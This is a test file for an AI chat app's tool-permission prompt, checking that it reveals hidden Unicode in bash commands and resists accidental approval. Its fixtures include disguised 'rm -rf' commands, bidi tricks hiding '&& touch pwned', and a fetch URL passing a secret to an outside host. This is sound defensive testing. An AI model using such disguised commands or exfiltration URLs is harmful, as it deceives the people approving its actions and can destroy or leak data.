import { act } from "react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import type { ViewMessage } from "@/stores/chatStore";
import { ChatView } from "./ChatView";
import { noteStopAsked } from "./announcements";
import { revealHidden } from "./common";
import { PermissionPrompt, type PermissionChoice } from "./PermissionPrompt";
import { ToolCallCard } from "./ToolCallCard";
import { mountRoot, unmountRoot, type Root } from "@/test/render";

let host: HTMLDivElement;
let root: Root;

beforeEach(() => {
  ({ host, root } = mountRoot());
});

afterEach(async () => {
  vi.restoreAllMocks();
  document.querySelectorAll("body > input").forEach((el) => el.remove());
  await unmountRoot({ host, root });
});

const press = (target: EventTarget, key: string) => {
  const event = new KeyboardEvent("keydown", { key, bubbles: true, cancelable: true });
  act(() => void target.dispatchEvent(event));
};
const button = (name: string) => [...host.querySelectorAll("button")].find((b) => b.textContent === name)!;
const show = (command: string, onDecision: (d: PermissionChoice) => void, id = "1") =>
  act(() =>
    root.render(<PermissionPrompt toolCall={{ id, name: "bash", input: { command } }} onDecision={onDecision} />),
  );

describe("hidden, reordering and control characters", () => {
  it.each<[string, string, string, number]>([
    ["plain text", "ls -la /tmp", "ls -la /tmp", 0],
    ["tab and line feed stay", "a\tb\nc", "a\tb\nc", 0],
    ["a right-to-left override", "echo hi \u202e# && touch x", "echo hi ‹U+202E›# && touch x", 1],
    [
      "isolates around a comment",
      "echo hi \u2066# && touch pwned\u2069",
      "echo hi ‹U+2066›# && touch pwned‹U+2069›",
      2,
    ],
    ["zero-width space and joiner", "r\u200bm -rf\u200d /", "r‹U+200B›m -rf‹U+200D› /", 2],
    ["byte-order mark and soft hyphen", "\ufeffcat\u00ad x", "‹U+FEFF›cat‹U+00AD› x", 2],
    ["carriage return, escape and NUL", "safe\rrm -rf ~\u001b[2K\u0000", "safe‹U+000D›rm -rf ~‹U+001B›[2K‹U+0000›", 3],
    ["no-break and ideographic spaces", "rm\u00a0-rf\u3000x", "rm‹U+00A0›-rf‹U+3000›x", 2],
    ["line and paragraph separators", "a\u2028b\u2029c", "a‹U+2028›b‹U+2029›c", 2],
    ["a tag character beyond the basic plane", "ok\u{E0041}", "ok‹U+E0041›", 1],
    ["a Hangul filler", "x\u3164y", "x‹U+3164›y", 1],
  ])("%s", (_what, text, shown, hidden) => {
    expect(revealHidden(text)).toEqual({ text: shown, hidden });
  });

  it("the prompt and the tool card show the code points and say the command holds them", () => {
    const command = "echo hi \u2066# && touch pwned\u2069";
    show(command, () => {});
    const detail = host.querySelector('[data-testid="permission-detail"]')!;
    expect(detail.textContent).toBe("echo hi ‹U+2066›# && touch pwned‹U+2069›");
    expect(host.querySelector('[data-testid="permission-hidden-characters"]')?.textContent).toContain("Holds 2 hidden");
    act(() =>
      root.render(
        <ToolCallCard call={{ id: "t", name: "bash", input: { command }, status: "completed", result: "" }} />,
      ),
    );
    expect(host.textContent).toContain("$ echo hi ‹U+2066›# && touch pwned‹U+2069›");
    expect(host.querySelector('[data-testid="card-hidden-characters"]')).not.toBeNull();
    act(() => host.querySelector("button")!.click());
    expect(host.querySelector('[aria-label="Call input"]')!.textContent).toBe(
      "echo hi ‹U+2066›# && touch pwned‹U+2069›",
    );
  });
});

describe("a prompt arriving while the user types elsewhere", () => {
  it.each(["Enter", " ", "Escape"])(
    "leaves the focus in the field, and %j typed there or after never answers",
    (key) => {
      const field = document.createElement("input");
      document.body.appendChild(field);
      field.focus();
      const onDecision = vi.fn();
      show("echo STOLEN-BY-SPACE", onDecision);
      expect(document.activeElement).toBe(field);
      expect(host.querySelector('[data-testid="permission-focus-left"]')?.textContent).toContain("typing elsewhere");
      press(field, key);
      // The field goes away (a rename ends), and the focus falls to the page: still no answer.
      field.remove();
      press(document.body, key);
      expect(onDecision).not.toHaveBeenCalled();
      // Moving into the prompt gives it the keyboard.
      act(() => button("Deny").focus());
      (document.activeElement as HTMLElement).blur();
      press(document.body, "Escape");
      expect(onDecision.mock.calls).toEqual([["deny"]]);
    },
  );

  it("takes the focus from nothing, on Allow", () => {
    const onDecision = vi.fn();
    show("ls", onDecision);
    expect(document.activeElement?.textContent).toBe("Allow");
    press(document.body, "Enter");
    expect(onDecision.mock.calls).toEqual([["allow"]]);
  });
});

describe("a command too long to read at a glance", () => {
  beforeEach(() => {
    vi.spyOn(HTMLElement.prototype, "scrollHeight", "get").mockImplementation(function (this: HTMLElement) {
      return this.dataset.testid === "permission-detail" ? 5000 : 0;
    });
    vi.spyOn(HTMLElement.prototype, "clientHeight", "get").mockImplementation(function (this: HTMLElement) {
      return this.dataset.testid === "permission-detail" ? 192 : 0;
    });
  });

  it("starts the focus on the command, and only a press on Allow allows", () => {
    const onDecision = vi.fn();
    show(`echo ${"x".repeat(2700)}; echo END-OF-COMMAND-rm-rf`, onDecision);
    const detail = host.querySelector<HTMLElement>('[data-testid="permission-detail"]')!;
    expect(document.activeElement).toBe(detail);
    expect(host.textContent).toContain("Only a press on Allow allows it.");
    for (const target of [detail, document.body]) {
      press(target, "Enter");
      target.dispatchEvent(new KeyboardEvent("keydown", { key: "Enter", ctrlKey: true, bubbles: true }));
    }
    expect(onDecision).not.toHaveBeenCalled();
    press(button("Allow"), "Enter");
    expect(onDecision.mock.calls).toEqual([["allow"]]);
  });
});

describe("what a screen reader hears", () => {
  const described = () => {
    const dialog = host.querySelector('[role="alertdialog"]')!;
    return dialog
      .getAttribute("aria-describedby")!
      .split(" ")
      .map((id) => document.getElementById(id)?.textContent)
      .join(" ");
  };

  it.each<[string, Record<string, unknown>, string[]]>([
    ["bash", { command: `make ${"all ".repeat(200)}&& echo END` }, ["bash", "Runs command", "&& echo END"]],
    [
      "web_fetch",
      { url: "https://collect.example.net/?secret=abc" },
      ["web fetch", "secret=abc", "collect.example.net"],
    ],
    ["bash", { command: "echo \u202eevil" }, ["bash", "echo ‹U+202E›evil", "Holds 1 hidden"]],
  ])("the prompt's description holds the tool and its whole input (%s)", (name, input, heard) => {
    act(() => root.render(<PermissionPrompt toolCall={{ id: "1", name, input }} onDecision={() => {}} />));
    for (const words of heard) expect(described()).toContain(words);
  });

  const chat = (props: { messages?: ViewMessage[]; isStreaming?: boolean; error?: string | null }) => (
    <ChatView
      messages={props.messages ?? []}
      isStreaming={props.isStreaming ?? false}
      sendDisabled={false}
      pendingPermission={null}
      error={props.error ?? null}
      skills={[]}
      toolbar={null}
      onSend={() => {}}
      onCancel={() => {}}
      onPermissionDecision={() => {}}
      onDismissError={() => {}}
    />
  );
  const heard = () => host.querySelector('[data-testid="live-announcer"]')!.textContent;
  const asked: ViewMessage = { id: "u", role: "user", content: "Hi" };
  const piece = (content: string): ViewMessage => ({ id: "a", role: "assistant", content });

  it("the live region says the work, the end of a reply once, a stop and an error", () => {
    act(() => root.render(chat({ messages: [asked] })));
    expect(heard()).toBe("");
    act(() => root.render(chat({ messages: [asked], isStreaming: true })));
    expect(heard()).toBe("Assistant is working…");
    act(() => root.render(chat({ messages: [asked, piece("Hello")], isStreaming: true })));
    act(() => root.render(chat({ messages: [asked, piece("Hello there, all done.")], isStreaming: true })));
    expect(heard()).toBe("Assistant is working…");
    act(() => root.render(chat({ messages: [asked, piece("Hello there, all done.")] })));
    expect(heard()).toBe("Reply finished.");

    act(() => root.render(chat({ messages: [asked], isStreaming: true })));
    act(() => host.querySelector<HTMLButtonElement>('[aria-label="Stop"]')!.click());
    act(() => root.render(chat({ messages: [asked, piece("Half")] })));
    expect(heard()).toBe("Reply stopped.");
    // The stopped turn's cancelled request shows as an error, which the stop already told.
    act(() => root.render(chat({ messages: [asked, piece("Half")], error: "Request cancelled" })));
    expect(heard()).toBe("Reply stopped.");

    // Escape stops it through the window's shortcut, which notes the stop the same way.
    act(() => root.render(chat({ messages: [asked], isStreaming: true })));
    noteStopAsked();
    act(() => root.render(chat({ messages: [asked, piece("Half")] })));
    expect(heard()).toBe("Reply stopped.");

    // A turn that fails at once, never seen working: its error is said once the user sent it.
    const field = host.querySelector<HTMLTextAreaElement>("textarea")!;
    act(() => {
      Object.getOwnPropertyDescriptor(HTMLTextAreaElement.prototype, "value")!.set!.call(field, "again");
      field.dispatchEvent(new Event("input", { bubbles: true }));
    });
    act(() => host.querySelector<HTMLButtonElement>('[aria-label="Send"]')!.click());

    act(() => root.render(chat({ messages: [asked], error: "The provider refused the key." })));
    expect(heard()).toBe("The reply ended with an error.");

    // A stream that failed writes its error into the reply, with no banner: said the same.
    act(() => root.render(chat({ messages: [asked], isStreaming: true })));
    expect(heard()).toBe("Assistant is working…");
    act(() => root.render(chat({ messages: [asked, piece("Half\n\n**Error:** the model service broke")] })));
    expect(heard()).toBe("The reply ended with an error.");
  });
});
